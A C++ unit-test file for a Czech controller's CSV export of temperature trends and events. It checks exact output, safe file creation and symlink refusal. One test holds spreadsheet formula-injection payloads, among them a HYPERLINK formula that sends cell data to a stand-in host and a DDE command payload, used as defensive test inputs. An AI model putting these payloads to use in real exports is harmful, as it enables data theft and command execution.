// CSV export: byte for byte what a Czech spreadsheet opens, and the settings
// that say where it goes.
#include <gtest/gtest.h>

#include <cstdlib>
#include <ctime>
#include <filesystem>
#include <fstream>
#include <sstream>

#include "historie/export_csv.h"
#include "historie/nastaveni_historie.h"
#include "nahradni.h"
#include "pomocne.h"

namespace stanice {
namespace {

using test::POLEDNE;

struct Export : ::testing::Test {
    test::docasna_slozka slozka;
    std::string cesta = slozka / "historie.db";
    std::string puvodni_tz;

    void SetUp() override {
        if (const char* tz = std::getenv("TZ")) puvodni_tz = tz;
        ::setenv("TZ", "UTC", 1);
        ::tzset();
        databaze_historie db(cesta);
        db.zacni();
        vzorek_trendu v = test::radek(POLEDNE);
        v.T[0] = 2001;  // 200,1
        v.T[1] = BEZ_HODNOTY;
        v.SP[0] = 2000;
        v.SP[1] = -5;
        v.P[0] = 42;
        v.P[1] = 0;
        db.zapis(v);
        v.cas_s += 1;
        v.T[0] = 2003;
        v.P[0] = 100;
        db.zapis(v);
        db.zapis(udalost{POLEDNE * 1000 + 250, 2, druh_udalosti::cidlo, "", "1", "3", zdroj_zmeny::regulator, 0});
        db.zapis(udalost{POLEDNE * 1000 + 900, 1, druh_udalosti::zadana, "SP_ruc", "200", "210.5", zdroj_zmeny::servis, 3});
        db.zapis(udalost{POLEDNE * 1000 + 999, 0, druh_udalosti::program_nacten, "", "a;b.ini", "c\"d.ini", zdroj_zmeny::soubor, 0});
        db.potvrd();
    }
    void TearDown() override {
        if (puvodni_tz.empty()) ::unsetenv("TZ");
        else ::setenv("TZ", puvodni_tz.c_str(), 1);
        ::tzset();
    }
};

TEST_F(Export, TrendyBajtProBajt) {
    databaze_historie db(cesta, true);
    std::ostringstream o;
    const pozadavek_exportu p{POLEDNE, POLEDNE + 60, {1, 2}, 0, ~0u};
    std::vector<double> postup;
    EXPECT_EQ(pis_trendy_csv(db, p, o, [&](double x) { return postup.push_back(x), true; }), 2);
    EXPECT_EQ(o.str(),
              "\xEF\xBB\xBF"
              "Čas;Zóna 1 T[°C];Zóna 1 žádaná[°C];Zóna 1 P[%];Zóna 2 T[°C];Zóna 2 žádaná[°C];Zóna 2 P[%]\r\n"
              "16.12.2026 12:00:00;200,1;200;42;;-0,5;0\r\n"
              "16.12.2026 12:00:01;200,3;200;100;;-0,5;0\r\n");
    EXPECT_EQ(postup.back(), 1.0);
}

TEST_F(Export, UdalostiBajtProBajt) {
    databaze_historie db(cesta, true);
    std::ostringstream o;
    pozadavek_exportu p;
    p.od_s = p.do_s = POLEDNE;
    EXPECT_EQ(pis_udalosti_csv(db, p, o, {}), 3);
    EXPECT_EQ(o.str(),
              "\xEF\xBB\xBF"
              "Čas;Zóna;Druh;Položka;Původní;Nová;Zdroj\r\n"
              "16.12.2026 12:00:00;2;Termočlánek;;platné;přerušené;regulátor\r\n"
              "16.12.2026 12:00:00;1;Žádaná teplota;SP_ruc;200;210,5;servis, úroveň 3\r\n"
              "16.12.2026 12:00:00;;Načten program;;\"a;b.ini\";\"c\"\"d.ini\";soubor\r\n");
}

TEST_F(Export, SouborVznikneCelyNeboVubec) {
    const pozadavek_exportu p{POLEDNE, POLEDNE + 60, {1}, 0, ~0u};
    const auto r = exportuj(cesta, slozka / "usb", co_exportovat::trendy, p, {}, POLEDNE);
    ASSERT_TRUE(r.ok) << r.chyba;
    EXPECT_EQ(r.soubor, slozka / "usb/trendy_20261216_120000.csv");
    EXPECT_EQ(r.radku, 2);
    std::ifstream f(r.soubor, std::ios::binary);
    std::string obsah((std::istreambuf_iterator<char>(f)), {});
    EXPECT_EQ(obsah.rfind("\xEF\xBB\xBF", 0), 0u);

    // Cancelled: no file, not even the temporary one.
    const auto z = exportuj(cesta, slozka / "usb2", co_exportovat::trendy, p, [](double) { return false; }, POLEDNE);
    EXPECT_FALSE(z.ok);
    EXPECT_FALSE(std::ifstream(z.soubor).good());
    EXPECT_FALSE(std::ifstream(z.soubor + ".part").good());
    // No database: an error, not a crash.
    EXPECT_FALSE(exportuj(slozka / "chybi.db", slozka.cesta, co_exportovat::udalosti, p, {}, POLEDNE).ok);
}

// Recipe names a spreadsheet would run as formulas come out as text; numbers,
// negative ones included, stay numbers.
TEST_F(Export, TextyNezacinajiVzorcem) {
    const std::string vzorce[] = {"=HYPERLINK(\"http://x/?\"&A1;\"klik\")", "+1+1", "-2+3", "@SUM(1+1)",
                                  "=cmd|'calc'!A0", "\tx", "\r=1"};
    {
        databaze_historie db(cesta);
        db.zacni();
        int64_t ms = (POLEDNE + 10) * 1000;
        for (const std::string& v : vzorce)
            db.zapis(udalost{ms++, 0, druh_udalosti::program_nacten, v, "", v, zdroj_zmeny::soubor, 0});
        db.zapis(udalost{ms++, 3, druh_udalosti::zadana, "SP_ruc", "-12.5", "-3", zdroj_zmeny::servis, 3});
        db.potvrd();
    }
    databaze_historie db(cesta, true);
    std::ostringstream o;
    pozadavek_exportu p;
    p.od_s = p.do_s = POLEDNE + 10;
    EXPECT_EQ(pis_udalosti_csv(db, p, o, {}), 8);
    EXPECT_EQ(o.str(),
              "\xEF\xBB\xBF"
              "Čas;Zóna;Druh;Položka;Původní;Nová;Zdroj\r\n"
              "16.12.2026 12:00:10;;Načten program;\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"klik\"\")\";;"
              "\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"klik\"\")\";soubor\r\n"
              "16.12.2026 12:00:10;;Načten program;'+1+1;;'+1+1;soubor\r\n"
              "16.12.2026 12:00:10;;Načten program;'-2+3;;'-2+3;soubor\r\n"
              "16.12.2026 12:00:10;;Načten program;'@SUM(1+1);;'@SUM(1+1);soubor\r\n"
              "16.12.2026 12:00:10;;Načten program;'=cmd|'calc'!A0;;'=cmd|'calc'!A0;soubor\r\n"
              "16.12.2026 12:00:10;;Načten program;'\tx;;'\tx;soubor\r\n"
              "16.12.2026 12:00:10;;Načten program;\"'\r=1\";;\"'\r=1\";soubor\r\n"
              "16.12.2026 12:00:10;3;Žádaná teplota;SP_ruc;-12,5;-3;servis, úroveň 3\r\n");
}

// A stick prepared with links named like the next export (the temporary and the
// final name) or a link in place of the folder: nothing outside changes, and a
// refused export says why.
TEST_F(Export, OdkazyNaFlashceNikamNevedou) {
    const std::string venku = slozka / "aplikace.ini";
    const std::string venku2 = slozka / "regulatory.ini";
    { std::ofstream(venku) << "[COM_cislo]\r\n"; }
    { std::ofstream(venku2) << "[REGULATOR_1]\r\n"; }
    auto obsah = [](const std::string& c) {
        std::ifstream f(c, std::ios::binary);
        return std::string((std::istreambuf_iterator<char>(f)), {});
    };
    const pozadavek_exportu p{POLEDNE, POLEDNE + 60, {1}, 0, ~0u};
    const std::string usb = slozka / "usb";
    std::filesystem::create_directory(usb);
    std::filesystem::create_symlink(venku, usb + "/trendy_20261216_120000.csv.part");
    std::filesystem::create_symlink(venku2, usb + "/trendy_20261216_120000.csv");
    std::filesystem::create_symlink(venku2, usb + "/udalosti_20261216_120000.csv");
    const auto r = exportuj(cesta, usb, co_exportovat::trendy, p, {}, POLEDNE);
    EXPECT_FALSE(r.ok);
    EXPECT_NE(r.chyba.find("trendy_20261216_120000.csv.part"), std::string::npos) << r.chyba;
    // Only the final name a link: the export replaces the link, never writes through it.
    const auto u = exportuj(cesta, usb, co_exportovat::udalosti, p, {}, POLEDNE);
    EXPECT_TRUE(u.ok) << u.chyba;
    EXPECT_FALSE(std::filesystem::is_symlink(usb + "/udalosti_20261216_120000.csv"));
    // The folder itself a link.
    std::filesystem::create_directory(slozka / "jinde");
    std::filesystem::create_symlink(slozka / "jinde", slozka / "usb_odkaz");
    const auto f = exportuj(cesta, slozka / "usb_odkaz", co_exportovat::udalosti, p, {}, POLEDNE);
    EXPECT_FALSE(f.ok);
    EXPECT_NE(f.chyba.find("link"), std::string::npos) << f.chyba;
    EXPECT_TRUE(std::filesystem::is_empty(slozka / "jinde"));

    EXPECT_EQ(obsah(venku), "[COM_cislo]\r\n");
    EXPECT_EQ(obsah(venku2), "[REGULATOR_1]\r\n");
}

TEST(NastaveniHistorie, VychoziHodnotyANesmyslnyStrop) {
    struct {
        const char* ini;
        int64_t max_mb;
        const char* export_slozka;
    } pripady[] = {
        {"", 2048, "/st/export"},
        {"[HISTORIE]\nmax_mb=512\nexport=/media/usb\n", 512, "/media/usb"},
        {"[historie]\nMAX_MB=3\nexport=vystup\n", 2048, "/st/vystup"},
        {"[HISTORIE]\nmax_mb=abc\nexport=\n", 2048, "/st/export"},
    };
    for (auto p : pripady) {
        test::pametove_soubory s;
        s.soubory["/st/aplikace.ini"] = p.ini;
        const auto n = cti_nastaveni_historie(s, "/st");
        EXPECT_EQ(n.max_bajtu, p.max_mb << 20) << p.ini;
        EXPECT_EQ(n.export_slozka, p.export_slozka) << p.ini;
        EXPECT_EQ(n.databaze, "/st/historie.db");
    }
}

}  // namespace
}  // namespace stanice
